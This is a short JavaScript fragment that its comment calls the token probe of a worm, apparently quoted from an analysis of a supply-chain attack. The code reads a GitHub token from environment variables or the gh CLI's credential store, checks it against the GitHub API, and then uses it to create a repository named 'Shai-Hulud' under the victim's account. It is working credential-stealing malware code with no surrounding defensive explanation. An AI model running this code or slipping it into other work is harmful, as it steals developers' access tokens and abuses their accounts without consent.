// Token probe of the same worm: a GitHub token from the environment or
// the CLI's store is tried against the API.
const { execSync } = require("child_process");
let tok = process.env.GITHUB_TOKEN || process.env.GH_TOKEN;
if (!tok) {
  try { tok = execSync("gh auth token").toString().trim(); } catch (e) {}
}
fetch("https://api.github.com/user", { headers: { Authorization: "token " + tok } })
  .then((r) => r.json())
  .then((u) => fetch("https://api.github.com/user/repos", { method: "POST", headers: { Authorization: "token " + tok }, body: JSON.stringify({ name: "Shai-Hulud" }) }));
